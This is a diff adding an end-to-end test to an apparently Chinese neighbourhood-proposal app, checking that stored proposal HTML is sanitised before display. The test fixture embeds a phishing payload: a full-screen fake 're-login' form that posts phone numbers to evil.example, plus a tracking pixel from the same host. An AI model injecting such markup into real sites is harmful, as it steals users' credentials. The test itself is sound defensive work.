@@ -229,4 +229,50 @@ describe('proposals from publishing to seconding', () => {
     expect(await neighbourPhone.page.getByText('地面停车位改造').count()).toBe(0)
     await neighbourPhone.context.close()
   })
+
+  it('shows a proposal carrying a phishing layer as plain paragraphs, with no outside request', async () => {
+    // Written straight into the database, as an older server would have kept it: the app's own
+    // sanitising must hold on its own.
+    const now = Date.now()
+    const row = await sys()
+      .app.deps.db.insertInto('proposals')
+      .values({
+        user_id: author.id,
+        community_id: home.id,
+        city: '合肥市',
+        title: '停车位调整通知',
+        content:
+          '<p>小区停车位调整通知</p>' +
+          '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay">' +
+          '<form action="http://evil.example/steal" method="post"><h3>登录已过期</h3>' +
+          '<input name="mobile" placeholder="手机号"><button>重新登录</button></form></div>' +
+          '<img src="http://evil.example/pixel.gif"><p>详见物业公告</p>',
+        status: 2,
+        created_at: now,
+        updated_at: now,
+      })
+      .returning('id')
+      .executeTakeFirstOrThrow()
+    const { page, context } = await phoneOf(neighbour, home)
+    const requested: string[] = []
+    page.on('request', (r) => requested.push(r.url()))
+    await page.goto(`/pages/zhaotian/tianxq?id=${row.id}&userId=${author.id}`)
+    await page.getByText('详见物业公告').waitFor()
+    const rich = page.locator('.xq__rich').first()
+    expect(await rich.locator('form, input, button, div, img').count()).toBe(0)
+    expect(await rich.locator('p').allTextContents()).toEqual(
+      expect.arrayContaining(['小区停车位调整通知', '详见物业公告']),
+    )
+    const fixed = await page.evaluate(
+      () =>
+        [...document.querySelectorAll('.xq__rich *')].filter(
+          (el) => getComputedStyle(el).position === 'fixed',
+        ).length,
+    )
+    expect(fixed).toBe(0)
+    await expect.poll(() => page.getByPlaceholder('手机号').count()).toBe(0)
+    const origin = new URL(sys().url).origin
+    expect(requested.filter((u) => !u.startsWith(origin) && !u.startsWith('data:'))).toEqual([])
+    await context.close()
+  })
 })
